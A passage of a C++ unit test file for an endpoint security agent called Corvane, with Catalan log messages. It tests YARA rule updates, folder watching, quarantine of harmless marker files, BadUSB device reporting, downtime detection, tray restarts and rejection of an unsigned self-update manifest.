    // Moves the clock a second per look and stops once the update has begun. Going by state
    // instead of jumping 15 s works whether or not the task had started its wait when the clock
    // first moved.
    if (a->rulesUpdater()->State().State == "inactiu") {
      clock.Advance(1s);
      return false;
    }
    return true;
  }));
  // The state turns "ok" before the update is logged: wait for both.
  ASSERT_TRUE(testing::WaitFor([&] {
    return a->rulesUpdater()->State().State == "ok" &&
           logs_.Count({"component=rulesupdate", "msg=\"joc de regles extern actualitzat\""}) > 0;
  })) << a->rulesUpdater()->State().LastError;
  EXPECT_TRUE(std::filesystem::exists(config::RulesDir() / "external" / "ext_apt.yar"));
  EXPECT_EQ(logs_.Count({"component=rulesupdate", "msg=\"joc de regles extern actualitzat\""}), 1u);
  nlohmann::ordered_json status = a->statusMap();
  EXPECT_EQ(status["rules"]["external_enabled"], true);
  EXPECT_EQ(status["rules"]["state"], "ok");
  EXPECT_EQ(status["rules"]["files"], 1);
  EXPECT_EQ(status["rules"]["source"], web.URL("/rules.zip"));
  // A single attempt: the clock did not run far enough for a second update.
  EXPECT_EQ(status["rules"]["attempts"], 1);
  EXPECT_EQ(status["sysmon"]["enabled"], true);
  EXPECT_EQ(status["sysmon"]["installed"], false);

  // What is sent from then on names the rules in force.
  a->enqueue(record(7));
  ASSERT_TRUE(testing::WaitFor([&] {
    // The record leaves with the next cycle, which needs the clock to move, so the condition
    // advances it while it looks.
    clock.Advance(1s);
    for (const auto& e : gw.Entries()) {
      if (e.Entry.message() == "registre 7") {
        return true;
      }
    }
    return false;
  }));
  for (const auto& e : gw.Entries()) {
    if (e.Entry.message() == "registre 7") {
      EXPECT_EQ(e.Entry.rules_repo(), web.URL("/rules.zip"));
      EXPECT_EQ(e.Entry.rules_version(), a->rulesUpdater()->Meta().Version);
    }
  }
  cancel();
}

TEST_F(AgentTest, WithoutDeploymentSysmonIsOnlyDetected) {
  testing::TestGateway gw;
  platform::fake::FakeCommandRunner runner;
  auto a = build(configFor(gw.Address()), Environment{.commands = &runner});
  EXPECT_FALSE(a->deploysSysmon());
  EXPECT_EQ(a->rulesUpdater(), nullptr) << "no engine without rules, so no updater";
  EXPECT_EQ(a->sysmonStatus(), sysmondeploy::Status{});
  platform::fake::FakeServiceManager::Service svc;
  svc.state = platform::ServiceState::kRunning;
  scm_.Put("Sysmon64", svc);
  // The service has appeared, but the answer from the call above is still held, so the status has
  // not changed yet.
  EXPECT_EQ(a->sysmonStatus(), sysmondeploy::Status{}) << "detections are cached for 30 s";
  // A new agent starts without a held answer and asks the service manager afresh, which saves the
  // test from waiting 30 s.
  a.reset();
  auto b = build(configFor(gw.Address()), Environment{.commands = &runner});
  EXPECT_EQ(
      b->sysmonStatus(),
      (sysmondeploy::Status{true, "Sysmon64", false, std::string(sysmondeploy::kForeignNote)}));
  // Looking for the service goes through the service manager and runs no command.
  EXPECT_TRUE(runner.Commands().empty());
}

// A rule the local engine loads from the agent's rules folder.
void writeRule(std::string_view name, std::string_view severity, std::string_view marker) {
  // The name is used for the file and for the rule itself, so it has to be a valid YARA
  // identifier. The severity decides what the agent does with a match, and the marker goes
  // unescaped into a quoted string.
  testing::WriteFile(config::RulesDir() / (std::string(name) + ".yar"),
                     "rule " + std::string(name) + " {\n  meta:\n    severity = \"" +
                         std::string(severity) + "\"\n  strings:\n    $m = \"" +
                         std::string(marker) + "\"\n  condition:\n    $m\n}\n");
}

// Runs the agent on a thread of its own until the test ends.
class Running {
 public:
  // Keeps a reference, so the agent has to be declared before this object. The thread is started
  // last, when the cancel function and the error it works with are in place.
  explicit Running(Agent& a) : a_(a) {
    auto [ctx, cancel] = base::WithCancel(base::Context::Background());
    cancel_ = std::move(cancel);
    thread_ = std::jthread([this, c = ctx] { err_ = a_.Run(c); });
  }
  // Stops the run if the test has not, for instance after a failed assertion, so the thread does
  // not outlive the agent.
  ~Running() { (void)Stop(); }
  // May be called twice, since the destructor calls it again: cancelling repeats without harm and
  // the join is skipped the second time. The error is read after the join, when the thread has
  // finished writing it.
  base::Error Stop() {
    cancel_();
    if (thread_.joinable()) {
      thread_.join();
    }
    return err_;
  }

 private:
  Agent& a_;
  base::CancelFunc cancel_;
  base::Error err_;
  std::jthread thread_;
};

// Without a rule the event type alone decides. With one, the name is looked for in both places
// records carry it: inside the "match" object, as detections do, or directly under "rule".
bool hasPending(Agent& a, std::string_view event_type, std::string_view rule = "") {
  for (const model::Log& r : AgentTestPeer::pending(a)) {
    if (r.EventType == event_type &&
        (rule.empty() ||
         (r.RawData &&
          r.RawData->Value("match").value_or(nlohmann::json::object()).value("rule", "") == rule) ||
         (r.RawData && r.RawData->Text("rule") == rule))) {
      return true;
    }
  }
  return false;
}

TEST_F(AgentTest, TheWatcherIsBuiltOnlyWithAScannerThatScans) {
  struct Case {
    const char* name;
    bool rules;         // the local engine has a rule to load
    std::string extra;  // configuration keys
    bool watcher;
  };
  const Case cases[] = {
      {"local engine, switch absent", true, "", true},
      {"local engine, switch off", true, R"(, "fswatch_enabled": false)", false},
      {"local engine without rules", false, "", false},
      {"scanning off", true, R"(, "yara_mode": "off")", false},
      {"remote scanning, not yet confirmed", true, R"(, "yara_mode": "remote")", false},
  };
  testing::TestGateway gw;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The rows share one installation folder, so rules from an earlier row are removed before this
    // row decides whether to write any.
    std::filesystem::remove_all(config::RulesDir());
    if (c.rules) {
      writeRule("Watch_High", "high", "CORVANE-WATCH-MARKER");
    }
    std::string watched = (dir_.path() / "watched").string();
    auto a = build(configFor(gw.Address(), R"(, "fswatch_dirs": [")" + watched + "\"]" + c.extra));
    nlohmann::ordered_json s = a->statusMap();
    EXPECT_EQ(s["fswatch"]["enabled"], c.watcher);
    if (c.watcher) {
      // The folder is counted although nobody created it: the total goes by the settings, not by
      // what is being watched at the moment.
      EXPECT_EQ(s["fswatch"]["dirs_total"], 1);
    } else {
      EXPECT_EQ(s["fswatch"].dump(), R"({"enabled":false})");
    }
  }
}

TEST_F(AgentTest, FilesDroppedInAWatchedFolderAreScannedByTheRunningAgent) {
  writeRule("Watch_High", "high", "CORVANE-WATCH-MARKER");
  std::filesystem::path watched = dir_.path() / "watched";
  std::filesystem::create_directories(watched);
  testing::TestGateway gw;
  // Uses the real directory watcher, so changes come from the file system itself.
  auto a = build(configFor(gw.Address(), R"(, "fswatch_dirs": [")" + watched.string() + "\"]"),
                 Environment{.dir_watcher = platform::NewDirWatcher()});
  Running run(*a);
  // The files may be written once the watch is active. One written earlier would cause no change
  // to be seen.
  ASSERT_TRUE(testing::WaitFor([&] { return a->statusMap()["fswatch"]["dirs_active"] == 1; }));

  // The file that is not scanned first: the watcher takes changes in order, so by the time the
  // scanned one is queued both files' changes have been seen.
  testing::WriteFile(watched / "notes.pdf", "CORVANE-WATCH-MARKER");
  // Both files contain the marker and would match if scanned, so the single detection below shows
  // that the extension made the difference.
  testing::WriteFile(watched / "drop.exe", "MZ CORVANE-WATCH-MARKER");
  ASSERT_TRUE(testing::WaitFor([&] { return hasPending(*a, "malware_detected", "Watch_High"); }));
  // What is still pending at the stop goes to the spool: look before.
  std::vector<model::Log> pending = AgentTestPeer::pending(*a);
  nlohmann::ordered_json s = a->statusMap();
  ASSERT_TRUE(run.Stop().ok());

  int found = 0;
  for (const model::Log& r : pending) {
    if (r.EventType == "malware_detected") {
      found++;
      nlohmann::json m = r.RawData->Value("match").value_or(nullptr);
      EXPECT_EQ(m["filepath"], (watched / "drop.exe").string()) << m.dump();
      EXPECT_EQ(r.RawData->Text("trigger"), "fswatch:" + watched.string());
    }
  }
  EXPECT_EQ(found, 1) << "a file of an extension that is not scanned is left alone";
  // One file was queued, while the changes number at least two because writing a file can raise
  // several.
  EXPECT_EQ(s["fswatch"]["queued"], 1);
  EXPECT_GE(s["fswatch"]["changes_seen"], 2);
}

TEST_F(AgentTest, TheSweepOfTheTemporaryFolderQuarantinesCriticalMatches) {
  writeRule("Sweep_Critical", "critical", "CORVANE-SWEEP-MARKER");
  // Outside the installation folder, whose files are never quarantined.
  testing::TempDir tmp_dir;
  std::filesystem::path tmp = tmp_dir.path();
  // The folder the sweep looks at is named by TMPDIR in the agent's environment, which is set
  // before build so that the agent finds it there.
  testing::WriteFile(tmp / "evil.exe", "MZ CORVANE-SWEEP-MARKER");
  fakes_.SetVariable("TMPDIR", tmp.string());
  testing::TestGateway gw;
  // With the watcher off, the sweep is what can find the file. This test runs on real time, so the
  // interval is one second.
  auto a =
      build(configFor(gw.Address(), R"(, "yara_scan_interval_s": 1, "fswatch_enabled": false)"));
  Running run(*a);
  ASSERT_TRUE(testing::WaitFor([&] { return hasPending(*a, "quarantine_action"); }));
  // The detection and the quarantine are separate records. Both are still queued, since the first
  // cycle is a whole period away.
  EXPECT_TRUE(hasPending(*a, "malware_detected", "Sweep_Critical"));
  ASSERT_TRUE(run.Stop().ok());

  EXPECT_FALSE(std::filesystem::exists(tmp / "evil.exe"));
  EXPECT_EQ(logs_.Count({"msg=\"escombrada YARA periòdica activada\"", "interval_s=1"}), 1u);
  EXPECT_EQ(
      logs_.Count({"msg=\"fitxer posat en quarantena automàticament\"", "rule=Sweep_Critical"}), 1u)
      << logs_.All();
}

TEST_F(AgentTest, UsbDevicesThatAppearWhileRunningAreReported) {
  // Counts the listings of the branch taken so far, so the test knows the baseline has been
  // taken: a device added after that is a new one.
  class Counting final : public platform::RegistryTree {
   public:
    explicit Counting(std::unique_ptr<platform::RegistryTree> inner) : inner_(std::move(inner)) {}
    base::Result<std::vector<std::string>> SubKeys(std::string_view key) override {
      auto keys = inner_->SubKeys(key);
      // Counted after the inner listing has returned, so a count of one means that the branch has
      // been read completely. Other keys are listed as well and do not count.
      if (key == platform::kUSBEnumKey) {
        listings_++;
      }
      return keys;
    }
    base::Result<std::map<std::string, std::string>> Values(std::string_view key) override {
      return inner_->Values(key);
    }
    int listings() const { return listings_; }

   private:
    std::unique_ptr<platform::RegistryTree> inner_;
    // Incremented on the agent's thread and read by the waiting test.
    std::atomic<int> listings_ = 0;
  };
  testing::USBDevice keyboard{.Port = "1-1",
                              .VID = "046d",
                              .PID = "c31c",
                              .Product = "USB Keyboard",
                              .Interfaces = {{.Class = "03", .Driver = "usbhid"}}};
  // Present before the agent starts, so it belongs to the baseline and must not be reported.
  usb_.Add(keyboard);
  auto registry = std::make_shared<Counting>(platform::NewSysfsUSBRegistry(usb_.Devices()));
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()), Environment{.usb_registry = registry});
  Running run(*a);
  ASSERT_TRUE(testing::WaitFor([&] { return registry->listings() >= 1; }));

  usb_.Add({.Port = "1-2",
            .VID = "2341",
            .PID = "8036",
            .Product = "Arduino Leonardo",
            .Interfaces = {{.Class = "02", .Driver = "cdc_acm"}}});
  // The gateway also receives the agent's other records, so the USB ones are picked out by their
  // type.
  auto usbEntries = [&] {
    std::vector<gatewaysrv::StoredEntry> out;
    for (const auto& e : gw.Entries()) {
      if (e.Entry.event_type() == "usb_event") {
        out.push_back(e);
      }
    }
    return out;
  };
  ASSERT_TRUE(testing::WaitFor([&] { return !usbEntries().empty(); }));
  ASSERT_TRUE(run.Stop().ok());

  auto sent = usbEntries();
  ASSERT_EQ(sent.size(), 1u) << "the keyboard was there at start";
  EXPECT_EQ(sent[0].Entry.ioa(), "usb_suspicious_device");
  EXPECT_NE(sent[0].Entry.message().find("BadUSB conegut: Arduino Leonardo (BadUSB)"),
            std::string::npos)
      << sent[0].Entry.message();
  EXPECT_EQ(sent[0].Entry.agent_id(), a->agentID());
  // The agent was stopped before this check, so the line follows the count of one above: the
  // device was sent once and is not waiting a second time.
  EXPECT_FALSE(hasPending(*a, "usb_event")) << "sent at once, not queued";
  auto alerts = a->alerts();
  ASSERT_FALSE(alerts.empty());
  EXPECT_EQ(alerts.back().IOA, "usb_suspicious_device");
}

TEST_F(AgentTest, RemoteScanningIsConfirmedByTheGatewayAtStart) {
  std::filesystem::path gw_rules = dir_.path() / "gateway-rules";
  testing::WriteFile(gw_rules / "r.yar", "rule R { condition: false }\n");
  struct Case {
    const char* name;
    std::filesystem::path rules;  // empty: the gateway has no scanning service
    bool active;
  };
  // An empty folder name gives a gateway without the scanning service, whose answer is what the
  // second row is about.
  const Case cases[] = {{"gateway that scans", gw_rules, true},
                        {"gateway without the service", "", false}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    logs_.Clear();
    testing::TestGateway gw({.RulesDir = c.rules});
    auto a = build(configFor(gw.Address(), R"(, "yara_mode": "remote")"));
    // The remote mode is announced at construction, before the gateway has been asked; whether it
    // works is settled when the agent starts.
    EXPECT_EQ(logs_.Count({"motor YARA en mode remot"}), 1u);
    Running run(*a);
    ASSERT_TRUE(testing::WaitFor([&] { return hasPending(*a, "agent_version"); }));
    // Taken before the stop, which moves the queue to the spool.
    std::vector<model::Log> pending = AgentTestPeer::pending(*a);
    ASSERT_TRUE(run.Stop().ok());
    EXPECT_EQ(logs_.Count({"msg=\"Gateway confirma el servei YaraScanning (Opció B activa)\""}),
              c.active ? 1u : 0u);
    EXPECT_EQ(logs_.Count({"level=WARN",
                           "msg=\"escaneig YARA remot no disponible\"",
                           "no implementa YaraScanning"}),
              c.active ? 0u : 1u)
        << logs_.All();
    bool degraded = false;
    for (const model::Log& r : pending) {
      degraded = degraded || r.EventType == "yara_disabled";
      if (r.EventType == "agent_version") {
        EXPECT_EQ(r.RawData->Value("yara_active"), c.active);
        // False even where remote scanning is confirmed: the watcher is decided at construction,
        // when the remote scanner has not been confirmed yet.
        EXPECT_EQ(r.RawData->Value("fswatch"), false);
      }
    }
    // The degraded record is the counterpart of an active scanner, so exactly one of the two holds
    // in a row.
    EXPECT_EQ(degraded, !c.active);
  }
}

// Downtime found at start, with the heartbeat written by hand and the clock fixed.
class GapTest : public AgentTest {
 protected:
  GapTest() : clock_(base::Time(std::chrono::seconds(1767225600))) {}  // 2026-01-01T00:00:00Z

  // Without a value no file is written, so what the agent finds depends on what the test left
  // there. Only the check of the previous stop is run; no cycle follows, which is why the
  // gateway's address need not lead anywhere.
  std::unique_ptr<Agent> start(std::optional<std::string> heartbeat) {
    if (heartbeat) {
      testing::WriteFile(config::ConfigDir() / "heartbeat", *heartbeat);
    }
    auto a = build(configFor("127.0.0.1:9"), Environment{.clock = &clock_});
    AgentTestPeer::checkPreviousShutdown(*a);
    return a;
  }
  // The clock counts nanoseconds since the epoch and the file holds whole seconds, hence the
  // division. A negative argument gives a time in the future.
  std::string secondsAgo(std::chrono::seconds s) {
    return std::to_string((clock_.Now() - s).time_since_epoch().count() / 1000000000);
  }
  std::string heartbeat() { return testing::ReadFile(config::ConfigDir() / "heartbeat"); }

  testing::FakeClock clock_;
};

TEST_F(GapTest, GapsOfFiveMinutesOrMoreAreReported) {
  struct Case {
    std::chrono::seconds age;
    const char* durada;  // empty: no gap
    int64_t seconds;
  };
  // 4 min 59 s is one second short, and exactly five minutes already counts. In the last row 3600
  // + 420 + 42 = 4062 seconds are reported exactly, while the text drops the 42 seconds and says
  // 1h7m0s.
  const Case cases[] = {
      {4min + 59s, "", 0},
      {5min, "5m0s", 300},
      {1h + 7min + 42s, "1h7m0s", 4062},
  };
  for (const Case& c : cases) {
    logs_.Clear();
    auto a = start(secondsAgo(c.age));
    // Because the heartbeat is renewed on each check, the same stop is not reported again by the
    // next start.
    EXPECT_EQ(heartbeat(), secondsAgo(0s)) << "a fresh heartbeat is written either way";
    if (std::string(c.durada).empty()) {
      EXPECT_EQ(a->pendingCount(), 0u);
      EXPECT_EQ(logs_.Count({"buit d'activitat"}), 0u);
      continue;
    }
    ASSERT_EQ(a->pendingCount(), 1u) << c.durada;
    EXPECT_EQ(
        logs_.Count(
            {"level=WARN", "msg=\"buit d'activitat detectat\"", std::string("durada=") + c.durada}),
        1u)
        << logs_.All();
    std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
    EXPECT_NE(det.find(std::string("BUIT       Corvane ha estat aturat ") + c.durada +
                       " sense registrar-ho (última activitat: "),
              std::string::npos)
        << det;
    model::Log gap = AgentTestPeer::pending(*a).at(0);
    EXPECT_EQ(gap.EventType, "agent_gap");
    EXPECT_EQ(gap.Severity, "high");
    EXPECT_EQ(gap.IOA, "agent_gap");
    EXPECT_EQ(gap.IOASeverity, "high");
    EXPECT_EQ(gap.AgentID, a->agentID());
    EXPECT_EQ(gap.RawData->Int("gap_seconds"), c.seconds);
    EXPECT_EQ(gap.RawData->Text("last_heartbeat"), base::FormatRFC3339Nano(clock_.Now() - c.age));
    EXPECT_EQ(gap.RawData->Text("version"), "2.28.0");
    EXPECT_NE(gap.Message.find(std::string("aturat ") + c.durada + " sense"), std::string::npos);
  }
}

TEST_F(GapTest, MissingOrBadHeartbeatMeansNoGap) {
  // No file, an empty one, no number, zero, a negative, a number with something behind it, and an
  // hour ahead of the clock. In none of these can a length of the stop be worked out, so nothing
  // is reported.
  const std::optional<std::string> cases[] = {std::nullopt,
                                              std::string(""),
                                              std::string("abc"),
                                              std::string("0"),
                                              std::string("-60"),
                                              std::string("12x"),
                                              secondsAgo(-3600s) /* in the future */};
  for (const auto& c : cases) {
    logs_.Clear();
    // The agent of the previous row wrote a heartbeat. Removing it makes the first case a real
    // absence and gives the others a clean start.
    std::filesystem::remove(config::ConfigDir() / "heartbeat");
    auto a = start(c);
    EXPECT_EQ(a->pendingCount(), 0u) << c.value_or("(none)");
    EXPECT_EQ(heartbeat(), secondsAgo(0s)) << "overwritten: " << c.value_or("(none)");
  }
}

TEST_F(AgentTest, TrayComesBackAfterAnUpdateOrAVersionChange) {
  // The agent asks its process list whether a tray runs: a fake one, so a tray running on this
  // machine (the desktop test's, say) changes nothing here.
  procs_ = std::make_shared<platform::fake::Processes>();
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  const std::string tray = (config::InstallDir() / "corvane-tray").string();
  const std::filesystem::path version_file = config::ConfigDir() / "last_running_version";

  // First start: the version is recorded, nothing to bring back.
  AgentTestPeer::restartTray(*a);
  // There is no earlier version to compare with, so a first start is not taken for an update.
  EXPECT_TRUE(sessions_->Started().empty());
  EXPECT_EQ(testing::ReadFile(version_file), "2.28.0");

  // A marker left before the update, with nobody at the console.
  testing::WriteFile(config::ConfigDir() / "restart_tray", "2.28.0\n");
  // Both signs are present, a marker and an older version. The logged reason shows that the marker
  // is looked at first.
  testing::WriteFile(version_file, "2.27.1");
  AgentTestPeer::restartTray(*a);
  EXPECT_EQ(
      logs_.Count({"level=WARN",
                   "msg=\"no s'ha pogut tornar a arrencar la safata a la sessió de l'usuari\"",
                   "err=\"no hi ha cap sessió de consola activa\"",
                   "motiu=\"marca deixada abans d'actualitzar a 2.28.0\"",
                   "nota=\"tornarà al proper inici de sessió\""}),
      1u)
      << logs_.All();
  // The marker is used up even though the tray could not be started. The recorded version stays
  // old, and that is what makes the next start try again.
  EXPECT_FALSE(std::filesystem::exists(config::ConfigDir() / "restart_tray"));
  EXPECT_EQ(testing::ReadFile(version_file), "2.27.1") << "left as it was with a marker";

  // The next start sees the version change; now someone is logged on.
  sessions_->SetSession(platform::UserSession{.ID = "2", .UID = 1000, .User = "marta"});
  AgentTestPeer::restartTray(*a);
  ASSERT_EQ(sessions_->Started().size(), 1u);
  // The tray is started from the installation folder, in the session of the user at the console.
  EXPECT_EQ(sessions_->Started()[0].second, tray);
  EXPECT_EQ(logs_.Count({"msg=\"safata tornada a arrencar a la sessió de l'usuari\"",
                         "motiu=\"canvi de versió detectat (2.27.1 -> 2.28.0) i la safata no "
                         "corre\""}),
            1u)
      << logs_.All();
  // Now that the tray has been started, the version is brought up to date, so the call below finds
  // no change and starts nothing.
  EXPECT_EQ(testing::ReadFile(version_file), "2.28.0");

  // Same version again: nothing.
  AgentTestPeer::restartTray(*a);
  EXPECT_EQ(sessions_->Started().size(), 1u);
}

TEST_F(AgentTest, BeforeAnInstallTheRunningTrayLeavesItsMarker) {
  procs_ = std::make_shared<platform::fake::Processes>();
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  const std::filesystem::path marker = config::ConfigDir() / "restart_tray";

  AgentTestPeer::beforeInstall(*a, "2.29.0");
  // A tray that was not running before the update should not appear after it, so no marker is
  // left.
  EXPECT_FALSE(std::filesystem::exists(marker)) << "no tray runs";

  // The name differs from corvane-tray in case and has an extension, and it must be recognised all
  // the same.
  procs_->Add({.Info = {.PID = 900, .Name = "Corvane-Tray.exe"}});
  AgentTestPeer::beforeInstall(*a, "2.29.0");
  // The marker holds the version about to be installed, which the next start uses in its reason.
  EXPECT_EQ(testing::ReadFile(marker), "2.29.0");
  EXPECT_EQ(logs_.Count({"level=INFO",
                         "msg=\"la safata estava en marxa: es tornarà a arrencar després "
                         "d'actualitzar\""}),
            1u);

  std::filesystem::remove(marker);
  // A directory with the marker's name makes the write fail. That is logged as a warning, and
  // beforeInstall still returns normally.
  std::filesystem::create_directories(marker);  // in the way of the file
  AgentTestPeer::beforeInstall(*a, "2.29.0");
  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"no s'ha pogut deixar la marca de la safata\""}), 1u);
}

TEST_F(AgentTest, SelfUpdateChecksRunFromTheScheduleAndTheLocalAPI) {
  testing::TestGateway gw;
  testing::TempDir web_dir;
  testing::HTTPSServer web(web_dir.path());
  // Not signed with the publisher's key: the check must refuse it and say so everywhere.
  web.http().Get("/update.json", [](const httplib::Request&, httplib::Response& res) {
    // The version is newer than 2.28.0, so an update is on offer, but "%%%" is not base64 and the
    // check ends at the signature. The address of the program inside is therefore not asked.
    res.set_content(R"({"version": "9.0.0", "url": "https://127.0.0.1:9/x.exe",
                        "sha256": "", "size": 1, "signature": "%%%"})",
                    "application/json");
  });
  ASSERT_FALSE(web.Start());
  config::Config cfg = configFor(gw.Address());
  cfg.SelfUpdateEnabled = true;
  cfg.SelfUpdateURL = web.URL("/update.json");
  cfg.DownloadCAFile = web.CAFile().string();
  testing::FakeClock clock(base::Now());
  platform::fake::FakeCommandRunner runner;
  auto a = build(cfg, Environment{.clock = &clock, .commands = &runner});
  nlohmann::ordered_json status = a->statusMap();
  EXPECT_EQ(status["update"]["enabled"], true);
  EXPECT_EQ(status["update"]["never_checked"], true);
  EXPECT_EQ(status["update"]["url"], web.URL("/update.json"));

  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread run([&, c = ctx] { EXPECT_TRUE(a->Run(c).ok()); });
  int port = AgentTestPeer::apiPort(*a);
  ASSERT_GT(port, 0) << logs_.All();
  // 202 says that the check was accepted, not that it is done; its result shows later in the
  // status.
  EXPECT_EQ(apiClient(port)->Post("/update/check", "", localKey()).Status, 202);
  ASSERT_TRUE(testing::WaitFor([&] {
    return a->statusMap()["update"].value("state", "") == "signatura invàlida";
  })) << logs_.All();
  EXPECT_EQ(a->statusMap()["update"]["last_error"], "signatura no és base64 vàlid");
  ASSERT_TRUE(testing::WaitFor([&] {
    // The status changes before the log entry is certain to be there, so the entry is waited for
    // separately. Its count of one also shows that the schedule has not run a check yet.
    return testing::TextLogEntries(config::LogDir() / "DETECCIONS_host_test.txt", "ACTUALITZA")
               .size() == 1;
  }));
  EXPECT_EQ(testing::TextLogEntries(config::LogDir() / "DETECCIONS_host_test.txt", "ACTUALITZA")[0],
            "SIGNATURA INVÀLIDA al manifest d'actualització (" + web.URL("/update.json") +
                ", versió oferta 9.0.0): signatura no és base64 vàlid");
  EXPECT_EQ(logs_.Count({"component=selfupdate",
                         "msg=\"SIGNATURA D'ACTUALITZACIÓ INVÀLIDA: no s'aplica\""}),
            1u);

  // The schedule's first check comes 2 minutes (plus at most the hour of jitter) after the start.
  ASSERT_TRUE(testing::WaitFor([&] {
    // The first scheduled check is at most 62 minutes away, so thirteen steps of five minutes
    // reach it. Its message differs from that of a forced check, so the one made through the API
    // is not counted here.
    clock.Advance(5min);
    return logs_.Count({"component=selfupdate", "msg=\"comprovació d'actualització fallida\""}) ==
           1;
  })) << logs_.All();
  // Neither check got as far as installing anything.
  EXPECT_TRUE(runner.Commands().empty());
  cancel();
}

TEST_F(AgentTest, ForcedUpdateCheckWithoutSelfUpdateSaysSo) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  EXPECT_EQ(a->statusMap()["update"]["enabled"], false);
  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread run([&, c = ctx] { EXPECT_TRUE(a->Run(c).ok()); });
  int port = AgentTestPeer::apiPort(*a);
  ASSERT_GT(port, 0) << logs_.All();
  // The API accepts the request just as it does with self-update on; that it is switched off is
  // found out afterwards and told in the log.
  EXPECT_EQ(apiClient(port)->Post("/update/check", "", localKey()).Status, 202);
  ASSERT_TRUE(testing::WaitFor([&] {
    return logs_.Count({"msg=\"comprovació d'actualització forçada fallida\"",
                        "err=\"auto-actualització desactivada\""}) == 1;
  })) << logs_.All();
  cancel();
}

}  // namespace
}  // namespace corvane::agent
